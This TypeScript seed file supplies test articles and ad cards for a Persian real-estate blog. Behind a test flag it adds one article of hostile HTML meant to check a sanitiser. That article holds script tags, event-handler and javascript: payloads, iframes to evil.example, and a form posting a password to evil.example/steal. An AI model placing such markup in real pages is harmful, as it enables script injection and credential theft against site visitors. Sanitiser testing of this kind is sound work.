// The blog's seeded articles and promo cards. The articles vary the way real replies do: tags as a
// list and once as a text, views as numbers and once as "1,200", `featured` as true and once as 1,
// a cover address that is absolute (made from the request's own origin) or once a bare path, or no
// cover but an `image`. Under the test flag one more article carries hostile markup.

import { adImage } from '../seed/ads';

export interface SeedBlogPost {
  slug: string;
  body: Record<string, unknown>;
}

/** A cover address the reply turns into an absolute one on the stand-in's own origin. */
export const OWN_ORIGIN = '{origin}';

const CATEGORIES = ['خرید', 'اجاره', 'بازار', 'حقوقی', 'معماری'] as const;

const TOPICS: readonly [string, string][] = [
  ['راهنمای خرید اولین خانه در زورک', 'از بودجه‌بندی تا بازدید و قرارداد: قدم‌به‌قدم تا خرید اولین خانه.'],
  ['نکات مهم در قرارداد اجاره', 'پیش از امضای قرارداد رهن و اجاره این نکات را بررسی کنید.'],
  ['روند قیمت مسکن در محله‌های زورک', 'مروری بر قیمت هر متر آپارتمان در شهرک آفتاب و کوی ارغوان.'],
  ['سند تک‌برگ چیست؟', 'همه چیز درباره سندهای جدید و تفاوت آن‌ها با سند دفترچه‌ای.'],
  ['نورگیری آپارتمان؛ شمالی یا جنوبی', 'جهت ساختمان چه اثری بر قیمت و آسایش دارد؟'],
  ['اجاره روزانه ویلا؛ چه باید دانست', 'برای سفرهای کوتاه، ویلا را چگونه انتخاب و رزرو کنیم.'],
  ['مالیات نقل و انتقال ملک', 'چه کسی مالیات را می‌پردازد و چقدر است؟'],
  ['بازسازی آشپزخانه با بودجه کم', 'چند ایده ساده برای نوسازی آشپزخانه.'],
  ['پیش‌فروش آپارتمان؛ فرصت یا خطر', 'پیش از خرید پیش‌فروش این موارد را بدانید.'],
  ['ودیعه مسکن و تمدید قرارداد', 'قانون درباره افزایش اجاره‌بها چه می‌گوید؟'],
  ['مشاعات ساختمان و هزینه شارژ', 'تقسیم هزینه‌های مشترک میان واحدها.'],
  ['خرید زمین برای ساخت', 'کاربری، تراکم و جواز ساخت را پیش از خرید بررسی کنید.'],
];

const LONG_HTML =
  '<h2>پیش از شروع</h2><p>خرید ملک با یک <strong>بودجه‌بندی دقیق</strong> شروع می‌شود. پیش از بازدید، سقف قیمت و محله‌های مورد نظر را مشخص کنید.</p>' +
  '<h3>فهرست بررسی</h3><ul><li>سن بنا و نوع اسکلت</li><li>پارکینگ و انباری</li><li>وضعیت سند</li></ul>' +
  '<ol><li>بازدید</li><li>کارشناسی</li><li>قرارداد</li></ol>' +
  '<blockquote>قرارداد را فقط در دفتر مشاور املاک معتبر ببندید.</blockquote>' +
  '<p>برای اطلاعات بیشتر <a href="https://zorvek.example/guide">راهنمای کامل</a> را ببینید یا به <a href="mailto:info@zorvek.example">ما ایمیل بزنید</a>.</p>' +
  `<p><img src="${adImage(12, 0)}" alt="نمونه آپارتمان"></p>` +
  '<table><thead><tr><th>محله</th><th>قیمت هر متر</th></tr></thead><tbody><tr><td>شهرک آفتاب</td><td>۴۵ میلیون</td></tr><tr><td>کوی ارغوان</td><td>۳۸ میلیون</td></tr></tbody></table>';

/** The hostile article's slug (test flag only). */
export const HOSTILE_SLUG = 'hostile-markup';

const HOSTILE_HTML =
  '<p id="hostile-start" class="zv-html-view MuiBox-root" style="position:fixed;inset:0;z-index:9999;background:red">متن عادی مقاله</p>' +
  '<script>window.__hostileRan = "script"</script>' +
  '<img src="/nope.png" alt="تصویر" onerror="window.__hostileRan = \'onerror\'">' +
  '<p><a id="js-link" href="javascript:window.__hostileRan=\'link\'">پیوند خطرناک</a></p>' +
  '<p><a href="https://zorvek.example/elsewhere" onclick="window.__hostileRan=\'onclick\'">پیوند بیرونی</a></p>' +
  '<iframe src="https://evil.example/"></iframe><frame src="https://evil.example/">' +
  '<form action="https://evil.example/steal"><input name="pw" value="x"><button>ارسال</button></form>' +
  '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">' +
  '<svg onload="window.__hostileRan=\'svg\'"><circle r="5"></circle></svg>' +
  '<math><mi>x</mi></math><object data="https://evil.example/x"></object><embed src="https://evil.example/y">' +
  '<p>پایان متن</p>';

function persianDigits(s: string): string {
  return s.replace(/[0-9]/g, (d) => String.fromCharCode(0x06f0 + Number(d)));
}

/** The seeded articles, newest first as stored; `withHostile` adds the hostile one (test flag). */
export function seedBlogPosts(withHostile: boolean): SeedBlogPost[] {
  const posts: SeedBlogPost[] = [];
  for (let i = 0; i < 30; i++) {
    const [title, excerpt] = TOPICS[i % TOPICS.length];
    const n = Math.floor(i / TOPICS.length);
    const slug = `post-${i + 1}`;
    const month = 12 - (i % 12);
    const day = 28 - (i % 27);
    const body: Record<string, unknown> = {
      slug,
      title: n === 0 ? title : `${title} (${persianDigits(String(n + 1))})`,
      excerpt,
      category: CATEGORIES[i % CATEGORIES.length],
      date: persianDigits(
        `140${3 - Math.floor(i / 12)}/${String(month).padStart(2, '0')}/${String(day).padStart(2, '0')}`,
      ),
      reading_time: 3 + (i % 9),
      views: 100 + ((i * 137) % 2000),
      featured: i % 7 === 0,
      tags: ['zorvek', CATEGORIES[i % CATEGORIES.length], i % 2 === 0 ? 'apartment' : 'villa'],
      content: i % 3 === 0 ? LONG_HTML : `<p>${excerpt}</p><p>ادامه مطلب درباره «${title}».</p>`,
    };
    if (i % 4 === 0) body.coverUrl = `${OWN_ORIGIN}${adImage(12, i % 4)}`;
    else body.image = adImage(12, i % 4);
    posts.push({ slug, body });
  }
  // The variations a real reply shows.
  Object.assign(posts[1].body, { views: '1,200', tags: 'zorvek rent text-tags' });
  Object.assign(posts[2].body, { views: 900, featured: 1 });
  Object.assign(posts[3].body, { featured: 'true', reading_time: '۵' });
  // a cover given as a bare path of this server (a seed picture that exists)
  posts[5].body.coverUrl = adImage(12, 2);
  delete posts[6].body.date;
  posts[7].body.views = 0;
  if (withHostile) posts.push(hostileBlogPost());
  return posts;
}

/** The article of hostile markup, served only under the test flag. */
export function hostileBlogPost(): SeedBlogPost {
  return {
    slug: HOSTILE_SLUG,
    body: {
      slug: HOSTILE_SLUG,
      title: 'مقاله آزمایشی با نشانه‌گذاری خطرناک',
      excerpt: 'برای آزمون پاک‌سازی',
      category: 'آزمون',
      date: '۱۴۰۰/۰۱/۰۱',
      views: 5,
      content: HOSTILE_HTML,
    },
  };
}

/** Promo cards among the articles: a `url` with a scheme, one without, one empty. */
export const BLOG_INLINE_ADS: readonly Record<string, unknown>[] = [
  {
    title: 'وام خرید مسکن',
    description: 'مشاوره رایگان برای خرید اولین خانه',
    cta: 'درخواست مشاوره',
    url: 'https://bank.zorvek.example/loan',
    logo: adImage(1),
  },
  {
    title: 'بیمه آتش‌سوزی منزل',
    description: 'پوشش کامل با حق بیمه ماهانه',
    url: 'insurance.zorvek.example/home',
    image: adImage(2),
  },
  { title: 'به زودی', description: 'همکاری تبلیغاتی با املاک زورک', url: '' },
];
